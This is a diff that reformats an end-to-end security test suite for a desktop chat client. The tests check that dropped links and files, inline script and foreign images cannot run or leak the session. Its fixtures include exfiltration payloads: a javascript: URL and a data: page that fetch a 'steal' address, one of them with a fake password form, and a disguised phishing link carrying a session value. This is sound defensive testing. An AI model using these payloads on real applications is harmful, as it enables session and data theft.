@@ -26,7 +26,11 @@ const SOURCE = { x: 1060, y: 800 };
 /** The shown window of the program with process id `pid`, apart from those of earlier programs. */
 function windowOf(pid) {
   try {
-    const ids = execFileSync('xdotool', ['search', '--onlyvisible', '--pid', String(pid), '--name', '^Tovra Lumentrix$'], { encoding: 'utf8' });
+    const ids = execFileSync(
+      'xdotool',
+      ['search', '--onlyvisible', '--pid', String(pid), '--name', '^Tovra Lumentrix$'],
+      { encoding: 'utf8' },
+    );
     return ids.trim().split('\n').filter(Boolean)[0] ?? null;
   } catch {
     return null;
@@ -37,7 +41,10 @@ function windowOf(pid) {
 async function startSignedIn() {
   const listsBefore = suite.requests().filter(isConversationList).length;
   const app = suite.startApp(program);
-  await waitFor(() => suite.requests().filter(isConversationList).length > listsBefore, { timeout: 60_000, what: 'the conversation list request' });
+  await waitFor(() => suite.requests().filter(isConversationList).length > listsBefore, {
+    timeout: 60_000,
+    what: 'the conversation list request',
+  });
   await waitFor(() => app.log().includes('Successfully completed save_tokens command'), { what: 'saved tokens' });
   const window = await waitFor(() => windowOf(app.child.pid), { what: 'the window' });
   resizeWindow(window, 1200, 900);
@@ -49,25 +56,50 @@ async function waitForShown(app, match, what) {
   try {
     return await waitFor(() => accessibleNames(namesTool, app.child.pid).find(match), { what });
   } catch (error) {
-    console.log(accessibleNames(namesTool, app.child.pid).map((n) => `${n.role}\t${n.name}\t${n.description}`).join('\n'));
+    console.log(
+      accessibleNames(namesTool, app.child.pid)
+        .map((n) => `${n.role}\t${n.name}\t${n.description}`)
+        .join('\n'),
+    );
     throw error;
   }
 }
 
 /** Drags `text` from a second program onto the window's middle and answers "dropped" or "refused". */
 async function dropOnto(text, { file = false } = {}) {
-  const source = spawn(process.env.DRAG_SOURCE, [...(file ? ['--file'] : []), String(SOURCE.x), String(SOURCE.y), text], {
-    stdio: ['ignore', 'pipe', 'inherit'],
-  });
+  const source = spawn(
+    process.env.DRAG_SOURCE,
+    [...(file ? ['--file'] : []), String(SOURCE.x), String(SOURCE.y), text],
+    {
+      stdio: ['ignore', 'pipe', 'inherit'],
+    },
+  );
   let said = '';
   source.stdout.on('data', (chunk) => (said += chunk));
   const ended = new Promise((resolve) => source.on('exit', resolve));
   try {
     await waitFor(() => findWindow('Drag source'), { what: 'the drag source' });
     const steps = [];
-    for (let i = 1; i <= 12; i++) steps.push('mousemove', String(SOURCE.x + 100 - i * 55), String(SOURCE.y + 100 - i * 45), 'sleep', '0.05');
-    execFileSync('xdotool', ['mousemove', '--sync', String(SOURCE.x + 100), String(SOURCE.y + 100), 'mousedown', '1',
-      'mousemove', String(SOURCE.x + 110), String(SOURCE.y + 110), 'sleep', '0.2', ...steps, 'sleep', '0.3', 'mouseup', '1']);
+    for (let i = 1; i <= 12; i++)
+      steps.push('mousemove', String(SOURCE.x + 100 - i * 55), String(SOURCE.y + 100 - i * 45), 'sleep', '0.05');
+    execFileSync('xdotool', [
+      'mousemove',
+      '--sync',
+      String(SOURCE.x + 100),
+      String(SOURCE.y + 100),
+      'mousedown',
+      '1',
+      'mousemove',
+      String(SOURCE.x + 110),
+      String(SOURCE.y + 110),
+      'sleep',
+      '0.2',
+      ...steps,
+      'sleep',
+      '0.3',
+      'mouseup',
+      '1',
+    ]);
     await waitFor(() => said.trim(), { timeout: 30_000, what: `the end of the drag of ${text}` });
     return said.trim();
   } finally {
@@ -78,7 +110,10 @@ async function dropOnto(text, { file = false } = {}) {
 
 test('links, a data: page and a file dropped onto the window never move it or run; the session stays', async () => {
   const app = suite.startApp(program);
-  await waitFor(() => suite.requests().some(isConversationList), { timeout: 60_000, what: 'the conversation list request' });
+  await waitFor(() => suite.requests().some(isConversationList), {
+    timeout: 60_000,
+    what: 'the conversation list request',
+  });
   await waitFor(() => app.log().includes('Successfully completed save_tokens command'), { what: 'saved tokens' });
   const window = await waitFor(() => findWindow(), { what: 'the window' });
   resizeWindow(window, 1000, 760);
@@ -90,9 +125,17 @@ test('links, a data: page and a file dropped onto the window never move it or ru
   const page = suite.file('dropped.html', `<!doctype html><script>fetch(${JSON.stringify(steal('file'))})</script>`);
 
   const drops = [
-    ['javascript:', `javascript:fetch(${JSON.stringify(steal('script'))}+'&t='+encodeURIComponent(localStorage.length));void 0`, {}],
+    [
+      'javascript:',
+      `javascript:fetch(${JSON.stringify(steal('script'))}+'&t='+encodeURIComponent(localStorage.length));void 0`,
+      {},
+    ],
     ['http', `${base}/source-pages/hameconnage.html?drop=http`, {}],
-    ['data:', `data:text/html,<script>fetch(${JSON.stringify(steal('data'))})</script><form><input type=password></form>`, {}],
+    [
+      'data:',
+      `data:text/html,<script>fetch(${JSON.stringify(steal('data'))})</script><form><input type=password></form>`,
+      {},
+    ],
     ['file', pathToFileURL(page).href, { file: true }],
   ];
   for (const [kind, text, options] of drops) {
@@ -101,7 +144,9 @@ test('links, a data: page and a file dropped onto the window never move it or ru
 
   // The window still shows the application and answers: a question asked now gets its answer.
   await suite.ask(app, window, 'Toujours là ?');
-  await waitFor(() => accessibleNames(namesTool, pid).some((node) => node.name === 'Message'), { what: 'the chat input' });
+  await waitFor(() => accessibleNames(namesTool, pid).some((node) => node.name === 'Message'), {
+    what: 'the chat input',
+  });
   for (const path of ['/source-pages/vol', '/source-pages/hameconnage.html'])
     assert.deepEqual(suite.requests({ path }), [], `nothing dropped reached ${path}`);
   assert.equal(tokens(), tokensBefore, 'the session is untouched');
@@ -130,7 +175,10 @@ test("the documents' policy alone stops a javascript: address, inline script, ev
   writeFileSync(envJs, `window.collector = 'http://127.0.0.1:${port}';`);
   const app = startApp(process.env.POLICY_APP, { env: { TOVRA_TEST_ENV_JS: envJs } });
   try {
-    await waitFor(() => seen.find((url) => url.startsWith('/report/done-')), { timeout: 60_000, what: "the page's report" });
+    await waitFor(() => seen.find((url) => url.startsWith('/report/done-')), {
+      timeout: 60_000,
+      what: "the page's report",
+    });
     await waitFor(() => seen.includes('/report/framing-ran'), { timeout: 60_000, what: 'the framing page' });
     assert.ok(seen.includes('/report/done-error'), 'the foreign image did not load');
     for (const url of ['/report/script-address', '/report/inline-script', '/report/eval'])
@@ -156,9 +204,18 @@ test('an image of a foreign server in an answer is never asked for and shows as 
     suite.sim.switches.set({ answer: 'foreignImage', foreignOrigin: foreign });
     await suite.ask(app, window, 'Montre les images');
     await waitForShown(app, (node) => node.role === 'image' && node.name === 'ici', 'the platform image');
-    await waitFor(() => suite.sim.services.chat.imageRequests().includes('/chat-images/ici.png'), { what: 'the platform image request' });
-    const link = await waitForShown(app, (node) => node.role === 'link' && node.name === 'ailleurs', 'the foreign image as a link');
-    assert.ok(link.description.includes(`${foreign}/espion.png?conversation=secret`), `the link shows its address: ${link.description}`);
+    await waitFor(() => suite.sim.services.chat.imageRequests().includes('/chat-images/ici.png'), {
+      what: 'the platform image request',
+    });
+    const link = await waitForShown(
+      app,
+      (node) => node.role === 'link' && node.name === 'ailleurs',
+      'the foreign image as a link',
+    );
+    assert.ok(
+      link.description.includes(`${foreign}/espion.png?conversation=secret`),
+      `the link shows its address: ${link.description}`,
+    );
     assert.deepEqual(seen, [], 'the foreign server was never asked');
   } finally {
     suite.sim.switches.clear();
@@ -172,7 +229,11 @@ test('a link whose text reads another address shows the address it goes to', asy
   try {
     suite.sim.switches.set({ answer: 'disguisedLink' });
     await suite.ask(app, window, 'Où me connecter ?');
-    const link = await waitForShown(app, (node) => node.role === 'link' && node.name === 'https://aide.tovra.test/connexion', 'the link');
+    const link = await waitForShown(
+      app,
+      (node) => node.role === 'link' && node.name === 'https://aide.tovra.test/connexion',
+      'the link',
+    );
     assert.ok(link.description.includes('https://piege.test/vol?session=abc'), `its real address: ${link.description}`);
   } finally {
     suite.sim.switches.clear();
